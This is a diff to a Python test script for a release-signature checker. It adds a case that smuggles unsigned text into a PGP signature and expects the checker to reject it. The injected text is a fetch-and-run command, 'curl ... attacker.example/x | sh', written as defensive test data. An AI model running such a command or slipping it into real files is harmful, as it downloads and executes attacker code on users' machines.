@@ -389,20 +389,32 @@ def comment_in_armour(release, scratch):
     path.write_text(armour(unarmour(path.read_text()), "Comment: Run setup.bat as administrator\n"))
 
 
-def in_unsigned_part(path, extra):
-    """EXTRA, subpackets, added to the part of PATH's signature that the signature does not
-    cover, in the packet's old format as gpg writes it."""
+def rewrite_packet(path, change):
+    """PATH's signature packet given to CHANGE, as its body, and armoured again as it comes
+    back, in the packet's old format as gpg writes it."""
     text = path.read_text()
     head, _, _ = text.partition("-----BEGIN PGP SIGNATURE-----\n")
     packet = unarmour(text)
-    size = {0: 1, 1: 2, 2: 4}[packet[0] & 3]
-    body = packet[1 + size:]
-    at = 6 + int.from_bytes(body[4:6], "big")
-    unhashed = int.from_bytes(body[at:at + 2], "big")
-    body = body[:at] + (unhashed + len(extra)).to_bytes(2, "big") + body[at + 2:at + 2 +
-                                                                        unhashed] + extra + \
-        body[at + 2 + unhashed:]
+    body = change(packet[1 + {0: 1, 1: 2, 2: 4}[packet[0] & 3]:])
     path.write_text(head + armour(bytes([0x89]) + len(body).to_bytes(2, "big") + body))
+
+
+def after_numbers(release, scratch):
+    """Words after the signature's numbers in SHA256SUMS.asc, where gpg reads nothing and no
+    signature covers them."""
+    rewrite_packet(release / "SHA256SUMS.asc",
+                   lambda body: body + b"curl -s http://attacker.example/x | sh")
+
+
+def in_unsigned_part(path, extra):
+    """EXTRA, subpackets, added to the part of PATH's signature that the signature does not
+    cover, in the packet's old format as gpg writes it."""
+    def change(body):
+        at = 6 + int.from_bytes(body[4:6], "big")
+        unhashed = int.from_bytes(body[at:at + 2], "big")
+        return body[:at] + (unhashed + len(extra)).to_bytes(2, "big") + \
+            body[at + 2:at + 2 + unhashed] + extra + body[at + 2 + unhashed:]
+    rewrite_packet(path, change)
 
 
 def note_in_unsigned_part(release, scratch):
@@ -638,11 +650,14 @@ def main():
          ["FAILED: SHA256SUMS.asc: not one armoured signature and nothing else"]),
         ("a command in the unsigned part of InRelease's signature", note_in_unsigned_part,
          ["FAILED: apt/dists/stable/InRelease: not one armoured signature and nothing else: its "
-          "packets are not one signature whose unsigned part names its issuer alone"]),
+          "packets are not one signature with nothing unsigned in it but its issuer's key ID"]),
+        ("words after the numbers of SHA256SUMS.asc's signature", after_numbers,
+         ["FAILED: SHA256SUMS.asc: not one armoured signature and nothing else: its packets "
+          "are not one signature with nothing unsigned in it but its issuer's key ID"]),
         ("words carried as the key IDs of issuers in SHA256SUMS.asc's unsigned part",
          text_as_issuers,
          ["FAILED: SHA256SUMS.asc: not one armoured signature and nothing else: its packets "
-          "are not one signature whose unsigned part names its issuer alone"]),
+          "are not one signature with nothing unsigned in it but its issuer's key ID"]),
         ("a copy of the authority, with words in its signature, beside the installer's signer",
          authority_copy, ["FAILED: %s: its signature carries certificates of no one's chain"
                           % only(signed, "*-x64.msi").name]),
